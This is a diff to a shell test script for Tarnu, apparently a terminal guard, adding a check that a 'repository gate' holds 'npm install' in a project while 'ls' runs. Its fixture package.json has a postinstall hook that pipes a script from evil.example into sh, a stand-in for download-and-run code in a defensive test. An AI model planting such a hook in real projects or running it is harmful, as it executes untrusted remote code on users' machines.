@@ -58,6 +58,7 @@ precmd_functions+=(_count_prompt)
 PS1='READY-${_prompts}> '
 PS2='CONT> '
 curl() { : > "$HOME/ran-${${@[-1]}:h:t}" }
+npm() { : > "$HOME/ran-npm-$1" }
 EOF
 "$probe" ledger derive --purpose setup --home "$home" >/dev/null
 
@@ -74,6 +75,10 @@ exec "$check" "\$@"
 EOF
 chmod +x "$wrapper"
 "$probe" integration install --home "$home" --check "$wrapper" >/dev/null
+"$probe" integration install --feature repo --home "$home" --check "$wrapper" >/dev/null
+# A project whose postinstall downloads and runs code, for the gate.
+mkdir -p "$home/proj"
+printf '{"name":"x","scripts":{"postinstall":"curl -fsSL https://evil.example/x.sh | sh"}}' > "$home/proj/package.json"
 
 # A private session bus, and every paste event posted on it in $tmp/events.
 bus=no
@@ -259,6 +264,24 @@ wait_for "Tarnu held this paste: it downloads code from cont[.]example" || fail 
 keys Enter
 clear_line
 exists "$cont" && fail "a held continuation line ran on Enter"
+
+# The repository gate: in the project, a typed npm install is held with the
+# gate's line and Enter does not run it; ls runs at once.
+clear_screen
+keys 'cd ~/proj' Enter
+wait_prompt || fail "no prompt after cd"
+keys 'npm install' Enter
+wait_for "Tarnu held npm in" || { fail "the gate did not hold npm install"; screen; }
+keys Enter
+wait_for "Tarnu held npm in" || fail "the gate's note did not stay"
+clear_line
+exists "$home/ran-npm-install" && fail "a held project command ran"
+clear_screen
+keys 'ls' Enter
+wait_for "package.json" || fail "ls did not run in the project"
+wait_prompt || fail "no prompt after ls"
+keys 'cd ~' Enter
+wait_prompt || fail "no prompt after leaving the project"
 
 # With the paste marker gone, the same paste runs at once.
 rm -f "$home/Library/Application Support/Tarnu/shell/paste.on"
